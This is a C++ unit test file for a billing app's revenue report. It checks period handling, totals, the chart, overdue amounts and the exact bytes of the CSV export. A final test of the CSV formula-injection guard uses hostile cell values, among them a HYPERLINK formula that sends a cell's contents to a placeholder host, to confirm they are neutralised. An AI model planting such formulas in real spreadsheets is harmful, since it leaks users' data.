/*
 * Exercises the revenue report from its parts to the whole: period keys and names, payments
 * grouped and totalled, the year's chart, the month's expected and overdue amounts, the JSON
 * report that joins them, and the spreadsheet byte for byte. Payments and clients are JSON rows
 * built by two helpers, and today's date is passed in, so results depend on neither database nor
 * clock. A period with month 0 stands for a whole year; that choice decides its key, its
 * neighbours and whether the report carries a chart or the pending amounts.
 */
#include <gtest/gtest.h>

#include <functional>
#include <optional>
#include <tuple>
#include <vector>

#include "rules/faturamento.h"
#include "rules/planilha.h"

using namespace vencora;

namespace {

// The space is a no-break one, as the money texts have it; an ordinary space here would make each
// comparison of a chart hint fail.
const std::string R = "R$\u00a0";

// An empty plan or supplier is how a payment without one arrives; the grouping then names it "Sem
// plano" or "Sem fornecedor". Both due dates are constant and come out in the sheet as 05/03/2025
// and 05/04/2025 unless a test replaces them.
Json pagamento(const std::string& data, double valor, double custo, const std::string& plano = "",
               const std::string& fornecedor = "", const std::string& forma = "pix", const std::string& cliente = "Ana") {
  return Json{{"data", data},
              {"cliente_nome", cliente},
              {"plano_nome", plano},
              {"fornecedor_nome", fornecedor},
              {"forma", forma},
              {"valor", valor},
              {"custo", custo},
              {"vencimento_anterior", "2025-03-05"},
              {"vencimento_novo", "2025-04-05"}};
}

// Just the four fields from which the month's expected and overdue amounts are worked out.
Json cliente(const std::string& situacao, const std::string& vencimento, double valor, double custo) {
  return Json{{"situacao", situacao}, {"vencimento", vencimento}, {"valor", valor}, {"custo", custo}};
}

}  // namespace

// The arrows cross the year's end for months (January 2025 goes back to December 2024) and move by
// whole years when the month is 0. The key pads the year to four digits so that keys sort as text,
// while the name shows it unpadded: 987 gives "0987-07" but "Julho de 987".
TEST(FaturamentoPeriodo, ChaveNomeESetas) {
  struct Caso {
    Periodo p;
    std::string chave, nome;
    Periodo anterior, seguinte;
  };
  const Caso casos[] = {
      {{2025, 3}, "2025-03", "Março de 2025", {2025, 2}, {2025, 4}},
      {{2025, 1}, "2025-01", "Janeiro de 2025", {2024, 12}, {2025, 2}},
      {{2024, 12}, "2024-12", "Dezembro de 2024", {2024, 11}, {2025, 1}},
      {{2025, 0}, "2025", "Ano de 2025", {2024, 0}, {2026, 0}},
      {{987, 7}, "0987-07", "Julho de 987", {987, 6}, {987, 8}},
  };
  for (const auto& c : casos) {
    EXPECT_EQ(chave_periodo(c.p), c.chave);
    EXPECT_EQ(nome_periodo(c.p), c.nome);
    EXPECT_EQ(periodo_anterior(c.p), c.anterior) << c.chave;
    EXPECT_EQ(periodo_seguinte(c.p), c.seguinte) << c.chave;
  }
  EXPECT_EQ(periodo_de("2025-03-10"), (Periodo{2025, 3}));
  // The end of a period's range: every date that begins with the key sorts before it.
  EXPECT_EQ(fim_da_chave("2025-03"), "2025-04");
  // The end is the key with its last byte raised by one. After '9' comes ':' in ASCII, so
  // "2025-0:" sorts after each text that begins with "2025-09" and before "2025-10-01". It is a
  // bound for text comparison, not a date.
  EXPECT_EQ(fim_da_chave("2025-09"), "2025-0:");
  EXPECT_EQ(fim_da_chave("2029"), "202:");
  // The range is half open: key <= date < end. The bare key and a text with characters past the
  // day still fall inside it.
  for (const std::string data : {"2025-09-30", "2025-09", "2025-09-31x"}) {
    EXPECT_GE(data, "2025-09");
    EXPECT_LT(data, fim_da_chave("2025-09"));
  }
  EXPECT_GE(std::string("2025-10-01"), fim_da_chave("2025-09"));
  EXPECT_EQ(nome_da_planilha("2025-03"), "faturamento_2025-03.csv");
  EXPECT_EQ(nome_da_planilha("2025"), "faturamento_2025.csv");
}

TEST(FaturamentoPeriodo, AnosOferecidos) {
  // Newest first, beginning with the year after the current one.
  EXPECT_EQ(anos_oferecidos(2025, 2025), (std::vector<long long>{2026, 2025, 2024, 2023, 2022, 2021, 2020, 2019}));
  // The arrows are not limited to these years; the one they reached is shown too.
  EXPECT_EQ(anos_oferecidos(2025, 2010),
            (std::vector<long long>{2026, 2025, 2024, 2023, 2022, 2021, 2020, 2019, 2010}));
  // A year ahead of the list goes in front and one behind it at the end, so the order stays
  // descending. It makes nine entries instead of eight.
  EXPECT_EQ(anos_oferecidos(2025, 2027).front(), 2027);
  EXPECT_EQ(anos_oferecidos(2025, 2027).size(), 9u);
}

TEST(FaturamentoAgrupamento, ChavesReceitaDecrescenteEEmpatesNaOrdemDeAparecimento) {
  // Newest first, as the period's list comes.
  const Json linhas = Json::array({
      pagamento("2025-03-20", 30, 10, "Prata", "Distribuidora", "pix"),
      pagamento("2025-03-18", 50, 20, "", "", "cheque"),
      pagamento("2025-03-15", 30, 5, "Ouro", "Distribuidora", "cartao_credito"),
      pagamento("2025-03-10", 20, 25, "Prata", "", "pix"),
  });

  struct Caso {
    std::function<std::string(const Json&)> chave;
    std::vector<std::tuple<std::string, long long, double, double>> esperado;
  };
  // Prata sums 30 + 20 and ties with the single payment of 50 that has no plan; Prata stays ahead
  // because its first payment comes earlier in the list. A form without a known label, such as
  // "cheque", is shown as stored.
  const Caso casos[] = {
      {chave_plano, {{"Prata", 2, 50, 35}, {"Sem plano", 1, 50, 20}, {"Ouro", 1, 30, 5}}},
      {chave_fornecedor, {{"Sem fornecedor", 2, 70, 45}, {"Distribuidora", 2, 60, 15}}},
      {chave_forma, {{"Pix", 2, 50, 35}, {"cheque", 1, 50, 20}, {"Cartão de crédito", 1, 30, 5}}},
  };
  for (const auto& c : casos) {
    const auto grupos = agrupar_pagamentos(linhas, c.chave);
    std::vector<std::tuple<std::string, long long, double, double>> obtido;
    // Name, count, revenue and cost go into one tuple per group, so a single comparison checks the
    // values and the order of the groups.
    for (const auto& g : grupos) obtido.emplace_back(g.nome, g.qtd, g.receita, g.custo);
    EXPECT_EQ(obtido, c.esperado);
  }
  EXPECT_TRUE(agrupar_pagamentos(Json::array(), chave_plano).empty());
}

TEST(FaturamentoTotais, ReceitaCustosLucroMargemETicket) {
  struct Caso {
    Json pagamentos;
    long long qtd;
    double receita, custos, lucro;
    std::optional<long long> margem;
    double ticket;
  };
  // The margin is profit over revenue in whole percent: 60 of 100 gives 60, and 1 of 3 gives 33.
  // Without revenue there is no margin, even when there are costs. The average ticket is revenue
  // over the number of payments, and 0 when there are none.
  const Caso casos[] = {
      {Json::array(), 0, 0, 0, 0, std::nullopt, 0},
      {Json::array({pagamento("2025-03-01", 0, 0), pagamento("2025-03-02", 0, 0)}), 2, 0, 0, 0, std::nullopt, 0},
      {Json::array({pagamento("2025-03-01", 35, 10), pagamento("2025-03-02", 65, 30)}), 2, 100, 40, 60, 60, 50},
      // 12.5 % goes up, and so does -12.5 %.
      {Json::array({pagamento("2025-03-01", 8, 7)}), 1, 8, 7, 1, 13, 8},
      {Json::array({pagamento("2025-03-01", 8, 9)}), 1, 8, 9, -1, -12, 8},
      {Json::array({pagamento("2025-03-01", 10, 25)}), 1, 10, 25, -15, -150, 10},
      {Json::array({pagamento("2025-03-01", 0, 5)}), 1, 0, 5, -5, std::nullopt, 0},
      {Json::array({pagamento("2025-03-01", 3, 2)}), 1, 3, 2, 1, 33, 3},
  };
  for (const auto& c : casos) {
    const Totais t = totais_do_periodo(c.pagamentos);
    EXPECT_EQ(t.qtd, c.qtd) << c.pagamentos.dump();
    EXPECT_DOUBLE_EQ(t.receita, c.receita);
    EXPECT_DOUBLE_EQ(t.custos, c.custos);
    EXPECT_DOUBLE_EQ(t.lucro, c.lucro);
    EXPECT_EQ(t.margem, c.margem) << c.pagamentos.dump();
    EXPECT_DOUBLE_EQ(t.ticket_medio, c.ticket);
  }
  // Halves go towards positive infinity, so -2.5 gives -2. The first value is the largest double
  // below one half: adding 0.5 to it yields exactly 1.0, so a plain floor(x + 0.5) would wrongly
  // return 1.
  EXPECT_EQ(arredondar_inteiro(0.49999999999999994), 0);
  EXPECT_EQ(arredondar_inteiro(2.5), 3);
  EXPECT_EQ(arredondar_inteiro(-2.5), -2);
  EXPECT_EQ(arredondar_inteiro(-2.51), -3);
}

TEST(FaturamentoGrafico, AlturasPartesDoLucroEDicas) {
  const Json ano = Json::array({
      pagamento("2025-12-31", 100, 40),
      pagamento("2025-03-15", 30, 10),
      pagamento("2025-03-01", 20, 0),
      pagamento("2025-02-10", 10, 15),  // costs above revenue
      pagamento("2025-01-01", 200, 50),
  });
  // Index 0 is January, whatever the order of the payments. Height is the month's revenue over the
  // largest one: December has 100 of January's 200, so 0.5. The profit part is profit over
  // revenue, 40 of 50 in March, and stops at 0 when costs exceed revenue, as in February.
  const auto meses = grafico_do_ano(ano);
  EXPECT_DOUBLE_EQ(meses[0].altura, 1);  // the largest month fills the bar
  EXPECT_DOUBLE_EQ(meses[0].parte_lucro, 0.75);
  EXPECT_DOUBLE_EQ(meses[1].altura, 0.05);
  EXPECT_DOUBLE_EQ(meses[1].parte_lucro, 0);
  // The hint keeps the real loss although the bar's profit part is 0, and the minus sign stands
  // before the currency.
  EXPECT_EQ(meses[1].dica, "Fevereiro: receita " + R + "10,00, lucro -" + R + "5,00");
  EXPECT_DOUBLE_EQ(meses[2].receita, 50);
  EXPECT_DOUBLE_EQ(meses[2].custo, 10);
  EXPECT_DOUBLE_EQ(meses[2].altura, 0.25);
  EXPECT_DOUBLE_EQ(meses[2].parte_lucro, 0.8);
  EXPECT_EQ(meses[2].rotulo, "Mar");
  EXPECT_EQ(meses[2].dica, "Março: receita " + R + "50,00, lucro " + R + "40,00");
  EXPECT_DOUBLE_EQ(meses[3].altura, 0);  // no revenue, no bar
  EXPECT_EQ(meses[3].dica, "Abril: receita " + R + "0,00, lucro " + R + "0,00");
  EXPECT_DOUBLE_EQ(meses[11].altura, 0.5);
  EXPECT_EQ(meses[11].rotulo, "Dez");

  // The scale is at least 1: small amounts don't fill the bar.
  const auto pequenos = grafico_do_ano(Json::array({pagamento("2025-05-05", 0.5, 0)}));
  EXPECT_DOUBLE_EQ(pequenos[4].altura, 0.5);
  EXPECT_DOUBLE_EQ(pequenos[4].parte_lucro, 1);
}

TEST(FaturamentoPendencias, PrevistoEVencidosNoMes) {
  const std::string hoje = "2025-03-10";
  const Json clientes = Json::array({
      cliente("ativo", "2025-03-10", 35, 10),     // due today: expected
      cliente("ativo", "2025-03-31", 50, 20),     // expected
      cliente("ativo", "2025-03-09", 40, 10),     // overdue
      cliente("ativo", "2025-03-01", 20, 5),      // overdue
      cliente("pausado", "2025-03-20", 99, 0),    // paused: neither
      cliente("cancelado", "2025-03-02", 99, 0),  // cancelled: neither
      cliente("ativo", "2025-04-01", 99, 0),      // another month
      cliente("ativo", "2025-02-28", 99, 0),
  });
  // The last argument is what the month has already received: 100 + 85 expected = 185. Overdue
  // amounts stay out of that total. The expected profit is 85 less costs of 30.
  const Pendencias p = pendencias_do_mes(clientes, "2025-03", hoje, 100);
  EXPECT_EQ(p.qtd_previsto, 2);
  EXPECT_DOUBLE_EQ(p.previsto, 85);
  EXPECT_DOUBLE_EQ(p.lucro_previsto, 55);
  EXPECT_DOUBLE_EQ(p.total_se_todos_pagarem, 185);
  EXPECT_EQ(p.qtd_vencidos, 2);
  EXPECT_DOUBLE_EQ(p.vencidos, 60);

  // A past month has nothing expected; a future one nothing overdue.
  EXPECT_EQ(pendencias_do_mes(clientes, "2025-02", hoje, 0).qtd_previsto, 0);
  // The client due on 28 February is overdue by 10 March, so a past month can still show overdue
  // amounts.
  EXPECT_EQ(pendencias_do_mes(clientes, "2025-02", hoje, 0).qtd_vencidos, 1);
  EXPECT_EQ(pendencias_do_mes(clientes, "2025-04", hoje, 0).qtd_vencidos, 0);
  EXPECT_EQ(pendencias_do_mes(clientes, "2025-04", hoje, 0).qtd_previsto, 1);
}

TEST(FaturamentoRelatorio, CartoesSoNoMesEGraficoSoNoAno) {
  const Json pgs = Json::array({pagamento("2025-03-05", 35, 10, "Mensal", "", "pix")});
  const Json so_vencidos = Json::array({cliente("ativo", "2025-03-01", 40, 10)});

  // Received 35 plus nothing expected gives 35 as the total if all pay; the overdue 40 is not part
  // of it. The margin is 25 of 35, which is 71.4 and rounds to 71.
  const Json mes = relatorio_faturamento(pgs, so_vencidos, {2025, 3}, "2025-03-10");
  EXPECT_EQ(mes["chave"], "2025-03");
  EXPECT_EQ(mes["nome"], "Março de 2025");
  EXPECT_EQ(mes["anterior"], (Json{{"ano", 2025}, {"mes", 2}}));
  EXPECT_EQ(mes["proximo"], (Json{{"ano", 2025}, {"mes", 4}}));
  EXPECT_TRUE(mes["grafico"].is_null());
  // Only overdue clients: both cards still show, the expected one with 0.
  EXPECT_EQ(mes["pendencias"]["qtd_previsto"], 0);
  EXPECT_EQ(mes["pendencias"]["previsto"], 0.0);
  EXPECT_EQ(mes["pendencias"]["total_se_todos_pagarem"], 35.0);
  EXPECT_EQ(mes["pendencias"]["qtd_vencidos"], 1);
  EXPECT_EQ(mes["pagamentos"][0]["forma_rotulo"], "Pix");
  EXPECT_EQ(mes["pagamentos"][0]["lucro"], 25.0);
  EXPECT_EQ(mes["totais"]["margem"], 71);
  EXPECT_EQ(mes["por_plano"][0], (Json{{"nome", "Mensal"}, {"qtd", 1}, {"receita", 35.0}, {"custo", 10.0}, {"lucro", 25.0}}));
  // Groups by payment form leave profit out, unlike the groups by plan.
  EXPECT_FALSE(mes["por_forma"][0].contains("lucro"));

  // No client due in the month: no cards.
  EXPECT_TRUE(relatorio_faturamento(pgs, Json::array(), {2025, 3}, "2025-03-10")["pendencias"].is_null());

  // Month 0 asks for the year: the chart appears and the pending amounts are null, even though an
  // overdue client is passed in.
  const Json ano = relatorio_faturamento(pgs, so_vencidos, {2025, 0}, "2025-03-10");
  EXPECT_EQ(ano["nome"], "Ano de 2025");
  EXPECT_TRUE(ano["pendencias"].is_null());
  // An ASSERT, so that a chart of the wrong size stops the test before index 2 is read.
  ASSERT_EQ(ano["grafico"].size(), 12u);
  EXPECT_EQ(ano["grafico"][2]["altura"], 1.0);
  // The years offered start from today's date, not from the period asked for.
  EXPECT_EQ(ano["anos"].front(), 2026);
}

TEST(FaturamentoPlanilha, BytesExatos) {
  Json a = pagamento("2025-03-20", 1234.5, 1000, "Plano \"Top\"", "Forn; A", "pix", "Maria \"Mia\"; Souza");
  Json b = pagamento("2025-03-02", 35, 40, "", "", "cheque", "João");
  b["vencimento_anterior"] = "2025-03-01";
  b["vencimento_novo"] = "2025-04-01";
  // The byte order mark lets spreadsheet programs recognise UTF-8. Payment rows have each field in
  // quotes, with inner quotes doubled; the header and the total row have none. Lines are parted by
  // CRLF and nothing follows the total row: 1.269,50 less 1.040,00 leaves 229,50.
  const std::string esperado =
      "\xEF\xBB\xBF"
      "Data;Cliente;Plano;Fornecedor;Forma;Valor;Custo;Lucro;Vencimento anterior;Novo vencimento\r\n"
      "\"20/03/2025\";\"Maria \"\"Mia\"\"; Souza\";\"Plano \"\"Top\"\"\";\"Forn; A\";\"Pix\";\"1.234,50\";"
      "\"1.000,00\";\"234,50\";\"05/03/2025\";\"05/04/2025\"\r\n"
      "\"02/03/2025\";\"João\";\"\";\"\";\"cheque\";\"35,00\";\"40,00\";\"-5,00\";\"01/03/2025\";\"01/04/2025\"\r\n"
      ";;;;Total;1.269,50;1.040,00;229,50;;";
  EXPECT_EQ(planilha_faturamento(Json::array({a, b})), esperado);

  // Without payments the header and a total row of zeros are still written.
  EXPECT_EQ(planilha_faturamento(Json::array()),
            "\xEF\xBB\xBF"
            "Data;Cliente;Plano;Fornecedor;Forma;Valor;Custo;Lucro;Vencimento anterior;Novo vencimento\r\n"
            ";;;;Total;0,00;0,00;0,00;;");
  EXPECT_EQ(campo_planilha(""), "\"\"");
  EXPECT_EQ(campo_planilha("\""), "\"\"\"\"");

  // Dates as stored, plain or not: each field as campo_planilha(formatar_data(...)) gives it.
  const std::vector<std::pair<std::string, std::string>> datas = {
      {"2025-03-20", "\"20/03/2025\""},   {"2025-03-20 14:30", "\"20/03/2025\""}, {"2025-3-9", "\"9/3/2025\""},
      {"", "\"\u2014\""},                 {"20/03/2025", "\"//20/03/2025\""},   {"2025-03-+1", "\"'+1/03/2025\""},
      {"2025-03-2\"", "\"2\"\"/03/2025\""}, {"2025-0ç-20", "\"20/0ç/2025\""},
  };
  for (const auto& [data, campo] : datas) {
    // A new sheet for each case keeps out whatever the previous row added. The row brings its own
    // leading line break, which is why the finished sheet needs none at its end.
    PlanilhaFaturamento planilha;
    const std::string l = planilha.linha({data, "C", "", "", "pix", 1, 0, data, data});
    // The same odd date goes into all three date columns and must come out alike. The guard
    // against formulas looks at the text after the parts are turned round: "2025-03-+1" becomes
    // "+1/03/2025" and so gets its apostrophe.
    EXPECT_EQ(l, "\r\n" + campo + ";\"C\";\"\";\"\";\"Pix\";\"1,00\";\"0,00\";\"1,00\";" + campo + ";" + campo) << data;
  }
}

// Text a spreadsheet would run as a formula gets an apostrophe in front; amounts,
// negative ones included, stay numbers.
TEST(FaturamentoPlanilha, TextoQueViraFormulaLevaApostrofo) {
  // Only the first character decides: "a=b" and " =x" stay as they are. The apostrophe comes on
  // top of the doubling of quotes, as the HYPERLINK case shows.
  const std::vector<std::pair<std::string, std::string>> casos = {
      {"=HYPERLINK(\"http://x/?\"&A1,\"clique\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clique\"\")\""},
      {"+SUM(1)", "\"'+SUM(1)\""},
      {"-2+3", "\"'-2+3\""},
      {"@cmd", "\"'@cmd\""},
      {"\tx", "\"'\tx\""},
      {"\rx", "\"'\rx\""},
      {"a=b", "\"a=b\""},
      {" =x", "\" =x\""},
      {"'=x", "\"'=x\""},
      {"", "\"\""},
  };
  for (const auto& [texto, campo] : casos) EXPECT_EQ(campo_planilha(texto), campo) << texto;

  // Client, plan and supplier all pass through the guard, while the profit of -5,00 keeps its
  // leading minus without an apostrophe.
  const Json p = pagamento("2025-03-20", 10, 15, "@cmd", "+SUM(1)", "pix", "=1+1");
  EXPECT_EQ(planilha_faturamento(Json::array({p})),
            "\xEF\xBB\xBF"
            "Data;Cliente;Plano;Fornecedor;Forma;Valor;Custo;Lucro;Vencimento anterior;Novo vencimento\r\n"
            "\"20/03/2025\";\"'=1+1\";\"'@cmd\";\"'+SUM(1)\";\"Pix\";\"10,00\";\"15,00\";\"-5,00\";\"05/03/2025\";"
            "\"05/04/2025\"\r\n"
            ";;;;Total;10,00;15,00;-5,00;;");
}
